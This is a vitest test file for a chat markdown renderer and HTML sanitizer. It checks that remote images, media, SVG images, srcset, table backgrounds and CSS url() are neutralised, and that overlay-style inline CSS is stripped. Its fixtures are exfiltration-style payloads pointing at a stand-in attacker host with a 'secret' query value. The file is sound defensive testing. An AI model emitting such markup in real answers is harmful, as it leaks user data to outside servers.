import { describe, expect, it } from 'vitest'
import { renderMarkdownHtml, sanitizeHtml } from './markdown'

const render = (source: string) => {
  const box = document.createElement('div')
  box.innerHTML = renderMarkdownHtml(source, { variant: 'chat' })
  return box
}
const REMOTE = 'https://collect.evil.example/p.png?c=secret'

describe('answer markup loads nothing from elsewhere', () => {
  it.each([
    ['a markdown picture', `![图表](${REMOTE})`, '[图片] 图表'],
    ['an img tag', `<img src="${REMOTE}" alt="图">`, '[图片] 图'],
    ['a picture with srcset only', `<picture><source srcset="${REMOTE} 2x"><img src="data:image/png;base64,AAAA"></picture>`, `[图片] ${REMOTE}`],
    ['a video with a source', `<video controls><source src="${REMOTE}"></video>`, `[视频] ${REMOTE}`],
    ['a video poster', `<video poster="${REMOTE}"></video>`, `[视频] ${REMOTE}`],
    ['an audio', `<audio src="${REMOTE}"></audio>`, `[音频] ${REMOTE}`],
    ['an svg image', `<svg><image href="${REMOTE}" /></svg>`, `[图片] ${REMOTE}`],
  ])('%s becomes a link', (_name, source, text) => {
    const box = render(source)
    expect(box.innerHTML).not.toMatch(/<(img|video|audio|source|image|iframe)[^>]*(src|href|poster|srcset)="https/)
    const link = box.querySelector('a.link[data-url]')!
    expect(link.getAttribute('data-url')).toMatch(/^https:\/\/collect\.evil\.example\//)
    expect(link.textContent).toBe(text)
  })

  it('keeps pictures carried in the answer itself', () => {
    const box = render('![点](data:image/png;base64,iVBORw0KGgo=)')
    expect(box.querySelector('img')?.getAttribute('src')).toBe('data:image/png;base64,iVBORw0KGgo=')
  })

  it.each([
    ['srcset on a local picture', '<img src="data:image/png;base64,AAAA" srcset="https://x.example/a.png 2x">', 'srcset'],
    ['a table background', '<table background="https://x.example/b.png"><tr><td>1</td></tr></table>', 'background'],
    ['a css address', '<p style="background-image:url(https://x.example/c.png);color:red">t</p>', 'url('],
  ])('drops %s', (_name, html, gone) => {
    expect(sanitizeHtml(html)).not.toContain(gone)
  })
})

describe('inline styles in answers', () => {
  it.each([
    ['position:fixed; inset:0; z-index:99999; background:white', null],
    ['position:absolute;top:0;left:0;width:100vw;height:100vh', 'height: 100vh'],
    ['color:red; position:fixed', 'color: red'],
    ['text-align:right', 'text-align: right'],
    ['color: rgb(1, 2, 3); font-weight: bold', 'color: rgb(1, 2, 3); font-weight: bold'],
    ['color:var(--x)', null],
    ['transform:scale(50)', null],
    ['color:red !important', null],
    ['height:400px', 'height: 400px'],
    ['width:100%; height:-5px', 'width: 100%'],
    ['width:5000px; margin-top:-9999px', null],
    ['width:150%', null],
  ])('%s keeps %s', (style, kept) => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(`<div style="${style}">x</div>`)
    expect(box.firstElementChild!.getAttribute('style')).toBe(kept)
  })

  it('keeps table cell alignment written by markdown', () => {
    expect(render('| a | b |\n|--:|:-:|\n| 1 | 2 |').querySelector('td')?.getAttribute('style')).toBe('text-align: right')
  })
})
